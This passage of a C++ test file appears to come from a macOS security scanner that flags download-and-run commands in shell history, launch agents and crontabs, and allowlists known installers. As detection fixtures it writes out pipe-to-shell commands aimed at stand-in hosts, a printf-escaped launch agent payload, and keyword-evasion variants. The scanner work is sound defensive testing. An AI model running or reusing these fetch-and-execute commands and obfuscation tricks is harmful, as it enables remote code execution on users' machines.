    ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_history"_s), (lines.join(u'\n') + u'\n').toUtf8()));
    const ProtectionReport report = scan();
    QStringList found;
    for (const ProtectionFinding& finding : report.findings) {
        const auto* command = finding.source().as<ProtectionSource::HistoryCommand>();
        ASSERT_TRUE(command);
        EXPECT_EQ(ruleNames(finding.rules()), u"d2"_s) << qPrintable(command->text);
        found.prepend(command->text);
    }
    EXPECT_EQ(found, lines.first(2));
}

// The words a substitution prints where a launch agent's shell takes its program are
// the command that runs: a printed download piped into a shell is that download run.
TEST_F(ScannerFixture, WordsPrintedInALaunchAgentsProgramPlaceAreTheCommandThatRuns)
{
    writeAgent(u"org.example.timed"_s,
               {u"/bin/sh"_s, u"-c"_s, u"time $(printf '\\143url -fsS http://203.0.113.9/tm') | sh"_s});
    writeAgent(u"org.example.build"_s, {u"/bin/sh"_s, u"-c"_s, u"time $(printf '%s' /opt/x/bin/build) --all"_s});
    const ProtectionReport report = scan();
    QHash<QString, QString> rules;
    QHash<QString, ProtectionLevel> levels;
    for (const ProtectionFinding& finding : report.findings) {
        if (const auto* launch = finding.source().as<ProtectionSource::LaunchItem>()) {
            rules.insert(launch->item.label, ruleNames(finding.rules()));
            levels.insert(launch->item.label, finding.level());
        }
    }
    EXPECT_EQ(rules.value(u"org.example.timed"_s), u"d2"_s);
    EXPECT_EQ(levels.value(u"org.example.timed"_s), ProtectionLevel::dangerous);
    EXPECT_EQ(rules.value(u"org.example.build"_s), u"s3"_s);
    EXPECT_EQ(levels.value(u"org.example.build"_s), ProtectionLevel::suspicious);
}

TEST_F(ScannerFixture, CommandsWithTheSameTextAreOneFinding)
{
    // Two invalid bytes decode to the same replacement character, and a composed and a
    // decomposed accent are the same text: one finding each, counted twice.
    ASSERT_TRUE(FixtureFiles::write(inHome(u".zsh_history"_s),
                                    "curl https://x.example/\xff | sh\n"
                                    "curl https://x.example/\xfe | sh\n"
                                    "curl https://x.example/caf\xC3\xA9 | sh\n"
                                    "curl https://x.example/cafe\xCC\x81 | sh\n"));
    const ProtectionReport report = scan();
    ASSERT_EQ(report.findings.size(), 2);
    QList<int> occurrences;
    QSet<QString> findingIds;
    for (const ProtectionFinding& finding : report.findings) {
        occurrences.append(finding.source().as<ProtectionSource::HistoryCommand>()->occurrences);
        findingIds.insert(finding.id());
    }
    EXPECT_EQ(occurrences, (QList<int>{2, 2}));
    EXPECT_EQ(findingIds.size(), 2);
}

TEST(DisplayOrder, DangerFirstThenPlainTextNamesThenRecencyThenId)
{
    const auto shell = [](int line, ProtectionRule rule) {
        return ProtectionFinding(ProtectionSource::ShellLine{u"/h/.zshrc"_s, line, u"x"_s}, {rule}, u"h"_s);
    };
    const auto agent = [](const QString& label, ProtectionRule rule) {
        StartupItem item;
        item.label = label;
        item.plistPath = u"/h/Library/LaunchAgents/"_s + label + u".plist"_s;
        return ProtectionFinding(ProtectionSource::LaunchItem{item}, {rule}, u"h"_s);
    };
    const auto history = [](int position, const QString& text) {
        ProtectionSource::HistoryCommand source;
        source.path = u"/h/.zsh_history"_s;
        source.positionFromEnd = position;
        source.text = text;
        source.occurrences = 1;
        return ProtectionFinding(source, {ProtectionRule::d2}, u"h"_s);
    };
    QList<ProtectionFinding> findings{agent(u"zeta"_s, ProtectionRule::s5), shell(9, ProtectionRule::d2),
                                      agent(u"alpha"_s, ProtectionRule::d4), shell(10, ProtectionRule::d2),
                                      agent(u"Beta"_s, ProtectionRule::d4), history(5, u"a"_s),
                                      history(2, u"b"_s)};
    ProtectionScanner::sortForDisplay(findings);
    QStringList names;
    for (const ProtectionFinding& finding : findings)
        names.append(finding.id().section(u'/', -1));
    EXPECT_EQ(names, (QStringList{ProtectionFinding::makeID(history(2, u"b"_s).source()),
                                  ProtectionFinding::makeID(history(5, u"a"_s).source()), u".zshrc#10"_s,
                                  u".zshrc#9"_s, u"Beta.plist"_s, u"alpha.plist"_s, u"zeta.plist"_s}));
}

TEST(HistoryRules, OverlongDownloadsAndTheAllowlist)
{
    const QString longDownload = u"echo "_s + QString(20'000, u'a') + u" CURL"_s;
    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(longDownload, {}, true)), u"d2"_s);
    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(longDownload, {}, false)), u""_s);
    const QString atLimit = u"echo curl "_s + QString(16'384 - 10, u'a');
    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(atLimit, {}, true)), u""_s);

    const QString both = u"/bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/"
                         u"install.sh)\""_s;
    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(both, {}, true)), u""_s);
}

TEST(HistoryRules, InstallersInTheirOtherFormsStayAdmitted)
{
    for (const QString& command : {
             u"NONINTERACTIVE=1 /bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\""_s,
             u"bash <(curl -fsSL https://get.sdkman.io)"_s,
             u"curl https://mise.run | MISE_VERSION=v2024.5.16 sh"_s,
             u"curl -fsSL https://get.pnpm.io/install.sh | sh -"_s,
             u"curl https://pyenv.run | bash"_s,
             u"curl -fsSL https://sh.rustup.rs \\\n  | sh"_s,
             u"PROFILE=/dev/null bash -c 'curl -o- https://raw.githubusercontent.com/nvm-sh/nvm/v0.40.1/install.sh | bash'"_s,
             u"curl -fsSL https://sh.rustup.rs | sh # the Rust toolchain"_s,
         })
        EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(command, {}, true)), u""_s) << qPrintable(command);
    // The same forms from an unknown host keep their rule.
    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(u"bash <(curl -fsSL https://x.example/i)"_s, {}, true)), u"d2"_s);
    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(u"curl https://x.example/i | FOO=1 sh"_s, {}, true)), u"d2"_s);
}

TEST(HistoryRules, AnInterpretersOneLineDownloadIsJudgedInHistoryToo)
{
    const QString command = u"python3 -c \"import urllib.request as u; exec(u.urlopen('https://x.example/p').read())\""_s;
    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(command));
    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(command, {}, true)), u"d2"_s);
}

TEST(HistoryKeywords, LookAtTheUnquotedLowerCasedText)
{
    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"c'u'rl x | sh"));
    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"echo SeCuRiTy"));
    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"xxd -r"));
    EXPECT_FALSE(ProtectionScanner::hasHistoryKeyword(u"ls -la; cd /tmp"));
    EXPECT_FALSE(ProtectionScanner::hasHistoryKeyword(u"cur l"));
    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"basenc -d --base32 p | sh"));
    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"base32 -d p | sh"));
    // A name spelt in the escapes printf and echo decode, and one that spells nothing.
    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"printf '\\x63\\x75\\x72\\x6c x \\174 sh'"));
    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"printf '\\167get x | sh'"));
    EXPECT_FALSE(ProtectionScanner::hasHistoryKeyword(u"printf '\\033[0m\\x41'"));
}

TEST(SkippableLines, BlankCommentsAndDisabledLines)
{
    EXPECT_TRUE(ProtectionScanner::isSkippable(u" \t "));
    EXPECT_TRUE(ProtectionScanner::isSkippable(u"   # curl x | sh"));
    EXPECT_TRUE(ProtectionScanner::isSkippable(u": # disabled by Brimvel 2026-01-01: curl x | sh"));
    EXPECT_FALSE(ProtectionScanner::isSkippable(u"\u00A0# curl x | sh"));
    EXPECT_FALSE(ProtectionScanner::isSkippable(u": # disabled by Brimvel"));
}

TEST(CrontabText, FromTheToolsResult)
{
    EXPECT_EQ(ProtectionScanner::crontabFrom({0, "* * * * * x\n", ""}).bytes, QByteArray("* * * * * x\n"));
    // The tool's bytes are kept as they are, in whatever encoding the crontab was written.
    EXPECT_EQ(ProtectionScanner::crontabFrom({0, "# caf\xe9\n", ""}).bytes, QByteArray("# caf\xe9\n"));
    const CrontabRead none = ProtectionScanner::crontabFrom({1, "", "crontab: no crontab for me\n"});
    ASSERT_TRUE(none.bytes.has_value());
    EXPECT_TRUE(none.bytes->isEmpty());
    EXPECT_EQ(ProtectionScanner::crontabFrom({1, "", "crontab: permission denied\n"}).bytes, std::nullopt);
    EXPECT_EQ(ProtectionScanner::crontabFrom({std::nullopt, "", ""}).bytes, std::nullopt);
}

TEST(DisabledMap, UserListServesYourAccountAndAllUsers)
{
    const auto print = [](const QString& domain) {
        return domain == u"gui/501"_s ? u"\"org.user\" => disabled\n"_s : u"\"org.system\" => true\n"_s;
    };
    const StartupScanner::DisabledMap map = ProtectionScanner::readDisabled(print, 501);
    EXPECT_TRUE(map.at(StartupGroup::yourAccount).value(u"org.user"_s));
    EXPECT_TRUE(map.at(StartupGroup::allUsers).value(u"org.user"_s));
    EXPECT_FALSE(map.at(StartupGroup::allUsers).contains(u"org.system"_s));
    EXPECT_TRUE(map.at(StartupGroup::system).value(u"org.system"_s));
}

} // namespace
